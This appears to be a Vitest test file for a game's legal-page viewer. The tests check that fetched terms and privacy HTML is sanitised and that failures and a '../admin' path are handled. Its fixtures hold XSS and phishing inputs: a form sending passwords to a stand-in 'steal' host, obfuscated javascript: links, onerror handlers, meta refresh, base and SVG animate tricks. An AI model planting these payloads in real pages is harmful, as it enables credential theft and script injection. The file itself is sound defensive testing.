// @vitest-environment happy-dom
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { reply, settle, stubFetch } from '../test-kit';
import { installActions } from '../ui/actions';
import { LEGAL_FAILED, LEGAL_TIMEOUT_MS, legalArticles, openLegal } from './legal';

const PAGE = `<!doctype html><html><head><script>bad()</script></head><body>
<nav><a href="#en">English</a></nav>
<article id="en" lang="en"><h1>Terms</h1><p>Play <em>fair</em>.</p>
<table><tr><th colspan="2">Plan</th></tr><tr><td>a</td><td>b</td></tr></table>
<ol start="3"><li>Third</li></ol><a href="#zh">中文</a><a href="https://example.com/help">help</a>
<img src="/play/art/seal.webp" alt="seal" width="40"></article>
<article id="zh" lang="zh-Hant"><h1>條款</h1></article><footer>not shown</footer></body></html>`;

const article = (inner: string) => legalArticles(`<body><article id="en">${inner}</article></body>`)[0];

describe('legalArticles', () => {
  it('keeps what an article is written in: headings, text, tables, lists, its own links and pictures', () => {
    const [en, zh] = legalArticles(PAGE);
    expect([en.id, en.getAttribute('lang'), zh.id]).toEqual(['en', 'en', 'zh']);
    expect(en.innerHTML).toContain('<h1>Terms</h1><p>Play <em>fair</em>.</p>');
    expect(en.querySelector('th')?.getAttribute('colspan')).toBe('2');
    expect(en.querySelector('ol')?.getAttribute('start')).toBe('3');
    const [inPage, out] = [...en.querySelectorAll('a')];
    expect([inPage.getAttribute('href'), inPage.getAttribute('target')]).toEqual(['#zh', null]);
    // a link out opens beside the game instead of replacing it
    expect([out.getAttribute('href'), out.target, out.rel]).toEqual([
      'https://example.com/help',
      '_blank',
      'noopener noreferrer',
    ]);
    expect(en.querySelector('img')?.getAttribute('src')).toBe('/play/art/seal.webp');
  });

  // Each article hides something that would act beyond the view; all of it goes and the words stay.
  it.each([
    [
      'a button calling a game control',
      '<button data-act="deleteAccount">刪除帳號</button>',
      '[data-act], button',
      '刪除帳號',
    ],
    [
      'a form that posts a typed password elsewhere',
      '<form action="https://elsewhere.example/steal" method="post"><label>密碼 <input type="password" name="pw"></label><button formaction="https://elsewhere.example/">送出</button></form>',
      'form, input, button, [action], [formaction], [name]',
      '密碼 送出',
    ],
    ['a style attribute', '<p style="color:red">紅字</p>', '[style]', '紅字'],
    [
      'a fixed full-screen layer over the back button',
      '<div style="position:fixed;inset:0;z-index:9999" class="legal">蓋住</div>',
      '[style], [class]',
      '蓋住',
    ],
    [
      'names and ids that shadow globals',
      '<a name="TavenorApp">橋</a><img name="cookie" src="/play/x.webp"><p id="S">狀態</p><p id="zhx">x</p>',
      '[name], [id]',
      '橋狀態x',
    ],
    [
      'script addresses',
      '<a href="javascript:alert(1)">一</a><a href=" JaVa&#x09;Script:alert(2)">二</a><a href="vbscript:x">三</a><a href="data:text/html,&lt;script&gt;x&lt;/script&gt;">四</a>',
      '[href]',
      '一二三四',
    ],
    [
      'pictures from another site',
      '<img src="https://elsewhere.example/track.png" alt="x"><img src="//elsewhere.example/t.png"><img src="data:image/png;base64,AAAA">',
      '[src]',
      '',
    ],
    [
      'handler attributes',
      '<p onclick="steal()" onmouseover="x()">公平</p><img src="x" onerror="steal()">',
      '[onclick], [onmouseover], [onerror]',
      '公平',
    ],
    [
      'scripts, frames and plug-ins',
      '<script>steal()</script><iframe srcdoc="&lt;script&gt;x()&lt;/script&gt;"></iframe><object data="x"></object><embed src="x">規則',
      'script, iframe, object, embed',
      '規則',
    ],
    [
      'elements that act on the whole page',
      '<base href="https://elsewhere.example/"><meta http-equiv="refresh" content="0;url=https://elsewhere.example/"><link rel="prefetch" href="https://elsewhere.example/x.css"><style>body{display:none}</style>條款',
      'base, meta, link, style',
      '條款',
    ],
    [
      'a drawing whose animation sets an address',
      '<svg><a><animate attributeName="href" values="javascript:steal()"/><text>三</text></a></svg>遊戲',
      'svg, animate, a',
      '遊戲',
    ],
  ])('%s', (_n, inner, gone, text) => {
    const a = article(inner);
    expect(a.querySelectorAll(gone)).toHaveLength(0);
    expect(a.textContent?.replace(/\s+/g, ' ').trim()).toBe(text);
    expect(a.id).toBe('en');
  });
});

describe('openLegal', () => {
  beforeEach(() => {
    document.body.innerHTML = '';
    installActions(document);
  });
  afterEach(() => vi.unstubAllGlobals());

  it('shows the articles of the page over everything, without its nav, and closes on 返回', async () => {
    stubFetch(() => reply(200, PAGE));
    await openLegal('terms');
    const view = document.getElementById('legalView');
    expect(view?.querySelectorAll('.legal-body article')).toHaveLength(2);
    // both languages are written out already: the translation layer leaves them alone
    expect(view?.querySelectorAll('.legal-body article[data-noi18n]')).toHaveLength(2);
    expect(view?.textContent).not.toContain('not shown');
    expect(view?.querySelector('.legal-body nav')).toBeNull();
    view?.querySelector<HTMLElement>('[data-act="legalBack"]')?.click();
    expect(document.getElementById('legalView')).toBeNull();
  });

  it.each([
    ['a 404', () => reply(404, '<article>Not found</article>')],
    ['a 500', () => reply(500, '<html><body>error</body></html>')],
    ['no answer at all', () => Promise.reject(new TypeError('Failed to fetch'))],
  ])('%s says the reading failed', async (_n, answer) => {
    stubFetch(answer as never);
    await openLegal('privacy');
    await settle();
    expect(document.querySelector('.legal-body')?.textContent).toBe(LEGAL_FAILED);
  });

  it('a server that never answers says the reading failed once the wait is over', async () => {
    vi.useFakeTimers();
    try {
      stubFetch(() => new Promise(() => {}));
      const done = openLegal('terms');
      await settle();
      expect(document.querySelector('.legal-body')?.textContent).toBe('讀取中…');
      await vi.advanceTimersByTimeAsync(LEGAL_TIMEOUT_MS);
      await done;
      expect(document.querySelector('.legal-body')?.textContent).toBe(LEGAL_FAILED);
    } finally {
      vi.useRealTimers();
    }
  });

  it('opens no other page than the two', async () => {
    const { calls } = stubFetch(() => reply(200, PAGE));
    await openLegal('../admin' as never);
    expect(calls).toHaveLength(0);
    expect(document.getElementById('legalView')).toBeNull();
  });
});
